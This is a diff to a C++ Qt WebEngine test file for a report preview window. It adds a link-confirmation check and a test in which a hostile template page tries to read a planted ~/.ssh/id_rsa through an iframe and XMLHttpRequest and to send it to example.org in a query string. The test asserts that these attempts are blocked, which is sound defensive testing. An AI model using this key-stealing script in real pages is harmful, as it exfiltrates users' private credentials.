@@ -7,10 +7,15 @@
 #include <QDir>
 #include <QImage>
 #include <QPrinterInfo>
+#include <QWebEnginePage>
+#include <QWebEngineScript>
+#include <QWebEngineView>
 #include <QWidget>
 #include <unistd.h>
 
 #include <cstdlib>
+#include <memory>
+#include <optional>
 #include <filesystem>
 #include <set>
 
@@ -131,13 +136,79 @@ TEST_F(PreviewTest, ShowsAReportAndFollowsThePolicyForLinks) {
   TFrmPreview::JumpToPerson = [&](uint32_t person) { jumped = person; };
   preview->Browser->Navigate(U(reportRoot + "/4711/[JUMP]1234"));
   EXPECT_EQ(jumped, 1234u);
-  preview->Browser->Navigate(u"http://example.org/stamboom");
+  // A web address goes to the browser only once the person agreed, with the address in view.
+  for (const int answer : {mrNo, mrYes}) {
+    UnicodeString asked;
+    Script().PushForm([&](TForm& box) {
+      asked = static_cast<TMessageBox&>(box).Message->Text();
+      box.SetModalResult(answer);
+    });
+    preview->Browser->Navigate(u"http://example.org/stamboom?d=1");
+    EXPECT_NE(asked.Pos(u"http://example.org/stamboom?d=1"), 0) << asked.ToUtf8();
+  }
   ASSERT_EQ(g_started.size(), 1u);
-  EXPECT_EQ(g_started[0].back(), "http://example.org/stamboom");
+  EXPECT_EQ(g_started[0].back(), "http://example.org/stamboom?d=1");
   testsupport::WriteBytes(templates + "/../buiten.html", "<p>buiten</p>");
   preview->Browser->Navigate(U(templates + "/../buiten.html"));
   EXPECT_EQ(preview->Browser->LocationURL(), U(page));
   EXPECT_EQ(g_started.size(), 1u);
+}
+
+// A received template's page reads nothing outside the report output, the program's data and the
+// tree's allowed material, and what its script starts reaches neither a question nor the desktop.
+TEST_F(PreviewTest, AHostilePageReadsNothingOutsideAndSendsNothingAway) {
+  const std::string home = testsupport::HomeFolder();
+  fs::create_directories(home + "/.ssh");
+  testsupport::WriteBytes(home + "/.ssh/id_rsa", "SLEUTEL");
+  const std::string material = testsupport::ScratchFolder("materiaal");
+  testsupport::WriteBytes(material + "/foto.svg", "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"9\" height=\"4\">"
+                                                  "<rect width=\"9\" height=\"4\" fill=\"green\"/></svg>");
+  testsupport::WriteBytes(home + "/.ssh/beeld.svg",
+                          "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"9\" height=\"4\"></svg>");
+  const std::string page = Page(
+      "4712", "<img id=\"foto\" src=\"file://" + material + "/foto.svg\"><img id=\"sleutel\" src=\"file://" + home +
+                  "/.ssh/beeld.svg\"><iframe id=\"frame\" src=\"file://" + home + "/.ssh/id_rsa\"></iframe>"
+                  "<script>var x = new XMLHttpRequest();"
+                  "x.onload = function() { document.body.dataset.read = x.responseText; };"
+                  "x.onerror = function() { document.body.dataset.read = 'geweigerd'; };"
+                  "x.open('GET', 'file://" + home + "/.ssh/id_rsa'); x.send();"
+                  "setTimeout(function() { location.href = 'https://example.org/?d=' + document.body.dataset.read; }, 0);"
+                  "</script>");
+  auto* preview = CreateForm<TFrmPreview>(nullptr);
+  preview->windowKind = 11;
+  preview->MaterialFolders = {U(material)};
+  preview->ShowFile(U(page), u"html", true, true, false);
+  preview->Show();
+  ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
+  QWebEngineView* view = preview->Browser->Handle()->findChild<QWebEngineView*>();
+  const auto js = [&](const QString& script) {
+    auto value = std::make_shared<std::optional<QVariant>>();
+    view->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld, [value](const QVariant& v) { *value = v; });
+    for (int i = 0; i < 500 && !*value; ++i) {
+      QEventLoop pause;
+      QTimer::singleShot(10, &pause, &QEventLoop::quit);
+      pause.exec();
+    }
+    return value->value_or(QVariant()).toString();
+  };
+  // Asked until the page has settled: the allowed picture has come and the script's read ended.
+  QString state;
+  for (int i = 0; i < 100 && !state.startsWith(QStringLiteral("9 ")); ++i) {
+    state = js(QStringLiteral("document.getElementById('foto').naturalWidth + ' ' + document.getElementById('sleutel')"
+                              ".naturalWidth + ' ' + (document.body.dataset.read || '')"));
+  }
+  EXPECT_EQ(state, "9 0 geweigerd");
+  const QString artefacts = QCoreApplication::applicationDirPath() + QStringLiteral("/artefacts");
+  ASSERT_TRUE(QDir().mkpath(artefacts));
+  EXPECT_TRUE(preview->Handle()->grab().save(artefacts + QStringLiteral("/preview-hostile.png")));
+  EXPECT_FALSE(js(QStringLiteral("(function(){try{var d=document.getElementById('frame').contentDocument;"
+                                 "return d && d.body ? d.body.innerText : '';}catch(e){return '';}})()"))
+                   .contains(QStringLiteral("SLEUTEL")));
+  // What the script started went nowhere: the view keeps the report, the desktop got nothing.
+  preview->Browser->Navigate(U(page));
+  ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
+  EXPECT_EQ(preview->Browser->LocationURL(), U(page));
+  EXPECT_TRUE(g_started.empty());
 }
 
 // Closing frees the window and removes its own numbered folder, never another preview's or the
